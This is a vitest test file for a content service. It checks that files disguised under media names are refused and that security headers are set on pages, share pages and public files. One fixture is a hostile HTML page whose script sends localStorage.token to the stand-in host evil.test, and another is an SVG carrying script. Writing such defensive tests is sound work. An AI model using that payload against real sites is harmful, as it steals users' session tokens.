/*
 * Checks how the service treats files whose content may not be what their name says, and which
 * headers go with its answers. The first suite runs on a temporary files folder that mixes real
 * seed files with pages and drawings under media names; it publishes them through the admin route
 * and fetches them back by signed address. The second builds a service per set of options and
 * compares the security headers on app pages, share pages, public files and refusals. Both remove
 * their temporary folders at the end.
 */
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { brenmoorProfile, demoAccounts } from '../seed/brenmoor';
import { brenmoorContent, brenmoorFolders } from '../seed/brenmoor-feed';
import { defaultSettings } from '../src/settings';
import { buildTestApp, signIn, type TestApp } from './support/test-app';

/**
 * Given to the service as its admin token and sent back by publish, so the two have to be the same
 * string.
 */
const adminToken = 'admin-token-for-the-file-tests';
const hostilePage =
  '<!doctype html><script>fetch("https://evil.test/?" + localStorage.token)</script>';
const hostileSvg = '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>';
const sharedItem = brenmoorContent.find((item) => item['title'] === 'First quarter results')!;
const seedContent = path.join(defaultSettings.filesDir, 'content');
const seedPublic = path.join(defaultSettings.filesDir, 'public');

/** A files folder with real files and hostile ones under names that pass for media. */
function filesWithHostileOnes(): string {
  const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'halden-files-'));
  fs.mkdirSync(path.join(dir, 'content'));
  fs.mkdirSync(path.join(dir, 'public'));
  fs.copyFileSync(
    path.join(seedContent, 'q1-results.pdf'),
    path.join(dir, 'content', 'report.pdf'),
  );
  // The two content files below have a media extension but hold markup, so a check that trusts the
  // name would let them through.
  fs.writeFileSync(path.join(dir, 'content', 'page.pdf'), hostilePage);
  fs.writeFileSync(path.join(dir, 'content', 'drawing.png'), hostileSvg);
  fs.copyFileSync(path.join(seedPublic, 'brenmoor-logo.png'), path.join(dir, 'public', 'logo.png'));
  // In the public folder the names are honest; here the question is how active content is
  // delivered, not whether it is accepted.
  fs.writeFileSync(path.join(dir, 'public', 'logo.svg'), hostileSvg);
  fs.writeFileSync(path.join(dir, 'public', 'page.html'), hostilePage);
  return dir;
}

describe('content files', () => {
  let service: TestApp;
  let filesDir: string;
  let token: string;
  beforeAll(async () => {
    // The folder has to be filled before the service is built, because its path is one of the
    // service's options.
    filesDir = filesWithHostileOnes();
    service = await buildTestApp({ filesDir, adminToken });
    const [alex] = demoAccounts;
    token = await signIn(service.app, alex!.email, alex!.password);
  });
  afterAll(async () => {
    // The service is closed before the folder it serves from is deleted.
    await service.close();
    fs.rmSync(filesDir, { recursive: true, force: true });
  });

  const publish = (contentType: string, s3Key: string) =>
    service.app.inject({
      method: 'POST',
      url: `/api/admin/content-feed-profiles/${brenmoorProfile._id}/content`,
      headers: { authorization: `Bearer ${adminToken}` },
      payload: { title: s3Key, contentType, contentFolder: brenmoorFolders.news._id, s3Key },
    });
  const fileOf = async (id: string) => {
    const signed = await service.app.inject({
      url: `/api/content/${id}/signedurl`,
      headers: { authorization: `Bearer ${token}` },
    });
    const { url } = signed.json<{ url: string }>();
    return service.app.inject({ url: url.replace(/^https?:\/\/[^/]+/, '') });
  };

  // The third case uses a genuine PDF, so a real file is refused too when it does not fit the
  // declared content type.
  it.each([
    ['an HTML page as a PDF', 'CONTENT_PDF', 'page.pdf', 'page.pdf is not a PDF document'],
    [
      'an SVG as an image',
      'CONTENT_IMAGE',
      'drawing.png',
      'drawing.png is not a PNG, JPEG, GIF or WebP image',
    ],
    ['a PDF as a video', 'CONTENT_VIDEO', 'report.pdf', 'report.pdf is not a video file'],
  ])('refuses to publish %s, saying why', async (_case, contentType, s3Key, message) => {
    const response = await publish(contentType, s3Key);

    expect(response.statusCode).toBe(422);
    expect(response.json<{ message: string }>().message).toContain(message);
  });

  it('serves a fitting file sandboxed, as the type its bytes show', async () => {
    const published = await publish('CONTENT_PDF', 'report.pdf');
    const file = await fileOf(published.json<{ _id: string }>()._id);

    expect(file.statusCode).toBe(200);
    // nosniff keeps the browser to the declared type, and the sandbox policy limits what the
    // content may do if it is opened as a page.
    expect(file.headers).toMatchObject({
      'content-type': 'application/pdf',
      'x-content-type-options': 'nosniff',
      'content-security-policy': expect.stringMatching(/^sandbox;/),
    });
  });

  // The content is checked when the file is served as well as when it is published, so passing
  // once is not enough.
  it('refuses a file that has been swapped for a page since it was published', async () => {
    const published = await publish('CONTENT_PDF', 'report.pdf');
    const id = published.json<{ _id: string }>()._id;
    const original = fs.readFileSync(path.join(filesDir, 'content', 'report.pdf'));
    fs.writeFileSync(path.join(filesDir, 'content', 'report.pdf'), hostilePage);
    try {
      const file = await fileOf(id);

      // The refusal is a JSON answer with no part of the page in it, and it still carries the
      // sandbox policy.
      expect(file.statusCode).toBe(415);
      expect(file.headers['content-type']).toMatch(/^application\/json/);
      expect(file.headers['content-security-policy']).toMatch(/^sandbox;/);
      expect(file.body).not.toContain('<script>');
    } finally {
      // The real PDF is put back even after a failed expectation, since other tests in this suite
      // publish the same file.
      fs.writeFileSync(path.join(filesDir, 'content', 'report.pdf'), original);
    }
  });

  // An SVG can carry script, so it goes out as a plain download. The HTML page stays viewable and
  // relies on the sandbox. An undefined disposition means the header must be absent.
  it.each([
    ['logo.png', 'image/png', undefined],
    ['page.html', 'text/html; charset=utf-8', undefined],
    ['logo.svg', 'application/octet-stream', 'attachment'],
  ])('serves the public file %s as %s, sandboxed', async (name, type, disposition) => {
    const file = await service.app.inject({ url: `/files/public/${name}` });

    expect(file.statusCode).toBe(200);
    expect(file.headers['content-type']).toBe(type);
    expect(file.headers['content-disposition']).toBe(disposition);
    expect(file.headers['x-content-type-options']).toBe('nosniff');
    expect(file.headers['content-security-policy']).toMatch(/^sandbox;/);
  });
});

describe('headers on every answer', () => {
  let appDir: string;
  // Tests here build services as they go; each is noted in this list so that afterAll can close
  // them all.
  const services: TestApp[] = [];
  beforeAll(() => {
    appDir = fs.mkdtempSync(path.join(os.tmpdir(), 'halden-app-'));
    // The page carries its policy in a meta tag, and the header tests below expect that same text
    // with a frame-ancestors part added.
    fs.writeFileSync(
      path.join(appDir, 'index.html'),
      `<!doctype html><meta http-equiv="Content-Security-Policy" content="default-src 'self'; object-src 'none'"><title>Halden</title>`,
    );
  });
  afterAll(async () => {
    await Promise.all(services.map((service) => service.close()));
    fs.rmSync(appDir, { recursive: true, force: true });
  });
  // The options are spread after appDir, so a test could replace the folder too.
  const serviceWith = async (options: Parameters<typeof buildTestApp>[0]) => {
    const service = await buildTestApp({ appDir, ...options });
    services.push(service);
    return service.app;
  };

  it.each([
    ['the app page', '/app/main', { accept: 'text/html' }, 200],
    ['a service answer', '/api/users/me', {}, 401],
    ['an unknown path', '/api/nothing', {}, 404],
    ['a public file', '/files/public/brenmoor-logo.png', {}, 200],
  ])(
    'puts nosniff and no referrer on %s, and HSTS only behind https',
    async (_case, url, headers, status) => {
      // The same request goes to two services that differ only in httpsOnly, so a difference in
      // the headers comes from that option.
      const plain = await (await serviceWith({})).inject({ url, headers });
      const https = await (await serviceWith({ httpsOnly: true })).inject({ url, headers });

      // Comparing both statuses shows that the request ended as the case intends, refusals
      // included, before the headers are read.
      expect([plain.statusCode, https.statusCode]).toEqual([status, status]);
      for (const response of [plain, https]) {
        expect(response.headers['x-content-type-options']).toBe('nosniff');
        expect(response.headers['referrer-policy']).toBe('no-referrer');
      }
      expect(plain.headers['strict-transport-security']).toBeUndefined();
      // The value is in seconds: 365 days of 86400 seconds make 31536000.
      expect(https.headers['strict-transport-security']).toBe('max-age=31536000');
    },
  );

  // Browsers ignore frame-ancestors in a meta tag, so the rule against framing only works as a
  // header. /auth/login stands for the app's own routes, which get the same page.
  it("sends the app page's own policy as a header that no other site may frame", async () => {
    const app = await serviceWith({});
    for (const url of ['/', '/index.html', '/auth/login']) {
      const page = await app.inject({ url, headers: { accept: 'text/html' } });
      expect(page.headers['content-security-policy']).toBe(
        "default-src 'self'; object-src 'none'; frame-ancestors 'none'",
      );
    }
  });

  // The preview route differs from the other app pages in this one directive: 'self' in place of
  // 'none'.
  it('lets the app itself, and no other site, frame the preview page', async () => {
    const page = await (await serviceWith({})).inject({ url: '/preview', headers: { accept: 'text/html' } });
    expect(page.headers['content-security-policy']).toBe(
      "default-src 'self'; object-src 'none'; frame-ancestors 'self'",
    );
  });

  // A success, a 404 and a 403 are all covered, because an error page without these headers could
  // still be framed.
  it.each([
    ['the share page', `/share/contentshare.html?id=${sharedItem._id}`, 200],
    ['the share page of an unknown item', `/share/contentshare.html?id=${'0'.repeat(24)}`, 404],
    ['a refused outside page', `/files/page/${sharedItem._id}?expires=1&signature=x`, 403],
  ])('lets no site frame %s', async (_case, url, status) => {
    const response = await (await serviceWith({})).inject({ url });

    expect(response.statusCode).toBe(status);
    expect(response.headers['content-security-policy']).toContain("frame-ancestors 'none'");
    expect(response.headers['x-frame-options']).toBe('DENY');
  });

  it.each([
    ['files on the app origin', {}, "frame-ancestors 'self' http://127.0.0.1:8080"],
    [
      'files on an origin of their own',
      { publicUrl: 'https://feed.example.test/', filesUrl: 'https://files.example.test' },
      "frame-ancestors 'self' https://feed.example.test",
    ],
  ])(
    'lets only the app frame its public pages and files, with %s',
    async (_case, options, policy) => {
      const app = await serviceWith(options);
      // One file that exists, one that does not and one with a bad signature: the headers must not
      // depend on whether the file is delivered.
      for (const url of [
        '/files/public/canteen-menu.html',
        '/files/public/missing.html',
        `/files/content/${sharedItem._id}/q1-results.pdf?expires=1&signature=x`,
      ]) {
        const response = await app.inject({ url });
        expect(response.headers['content-security-policy']).toMatch(/^sandbox;/);
        expect(response.headers['content-security-policy']).toContain(policy);
        // Browsers that know frame-ancestors follow it over X-Frame-Options, so SAMEORIGIN does
        // not shut out an app on another origin there.
        expect(response.headers['x-frame-options']).toBe('SAMEORIGIN');
      }
    },
  );

  it('hands out file addresses on the files origin when one is set', async () => {
    const app = await serviceWith({ filesUrl: 'https://files.example.test/' });
    const [alex] = demoAccounts;
    const token = await signIn(app, alex!.email, alex!.password);
    const pdf = (await import('../seed/brenmoor-feed')).brenmoorContent.find(
      (item) => item['s3Key'] === 'q1-results.pdf',
    )!;
    const signed = await app.inject({
      url: `/api/content/${pdf._id}/signedurl`,
      headers: { authorization: `Bearer ${token}` },
    });
    // The setting ends in a slash, and the pattern allows just one before files, so the two parts
    // must be joined without doubling it.
    expect(signed.json<{ url: string }>().url).toMatch(
      /^https:\/\/files\.example\.test\/files\/content\//,
    );
  });
});
